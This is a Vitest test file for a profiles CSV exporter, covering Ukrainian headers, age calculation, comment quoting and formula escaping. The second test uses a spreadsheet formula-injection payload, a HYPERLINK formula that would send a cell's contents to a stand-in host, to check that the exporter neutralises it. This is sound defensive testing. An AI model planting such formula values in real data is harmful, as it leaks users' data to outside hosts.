import { describe, expect, it } from 'vitest';
import { AppLocalizationsUk } from '../../../l10n/appLocalizations';
import { withDataFileTexts } from '../../../l10n/texts/dataFiles';
import { parseBack } from '../../../testing/csvTestReader';
import { profileDoc } from '../../../testing/profileFixture';
import { csvBytes } from '../../../utils/csv';
import { Profile } from './profile';
import { profilesCsvRows } from './profilesCsv';

describe('profiles CSV', () => {
  it('keeps the order it is given, Cyrillic names and a comment with commas and quotes', () => {
    const profiles = [
      Profile.fromMap(
        profileDoc({ first_name: 'Олена', last_name: 'Шевченко', comment: 'окуляри, "нові"' }),
        'p1',
      ),
      Profile.fromMap(
        profileDoc({ first_name: 'Zoé', last_name: 'Girard', gender: 'man', comment: null }),
        'p2',
      ),
    ];
    // Month 11 is December, so the birthday of 15 June 1990 has passed this year and the age is
    // 36.
    const now = new Date(2026, 11, 20);
    const [header, ...rows] = parseBack(
      csvBytes(profilesCsvRows(profiles, now, withDataFileTexts(AppLocalizationsUk))),
    );
    expect(header.slice(0, 3)).toEqual(["Ім'я", 'Прізвище', 'Стать']);
    expect(rows.map((r) => r[0])).toEqual(['Олена', 'Zoé']);
    expect(rows[0][6]).toBe('окуляри, "нові"');
    expect(rows[0][2]).toBe('Жіноча');
    expect(rows[1][2]).toBe('Чоловіча');
    expect(rows[0][3]).toBe('1990-06-15');
    expect(rows[0][4]).toBe('36');
    // The null comment becomes an empty cell, not the text "null".
    expect(rows[1][6]).toBe('');
  });

  it('writes a typed formula as text and keeps the figures numbers', () => {
    const profile = Profile.fromMap(
      profileDoc({
        first_name: '=HYPERLINK("http://x.example/?"&B2)',
        last_name: '@Lee',
        comment: '-',
      }),
      'p1',
    );
    const [, row] = parseBack(
      csvBytes(
        profilesCsvRows([profile], new Date(2026, 11, 20), withDataFileTexts(AppLocalizationsUk)),
      ),
    );
    expect([row[0], row[1], row[6]]).toEqual([
      '\'=HYPERLINK("http://x.example/?"&B2)',
      "'@Lee",
      "'-",
    ]);
    expect(row[4]).toBe('36');
  });
});
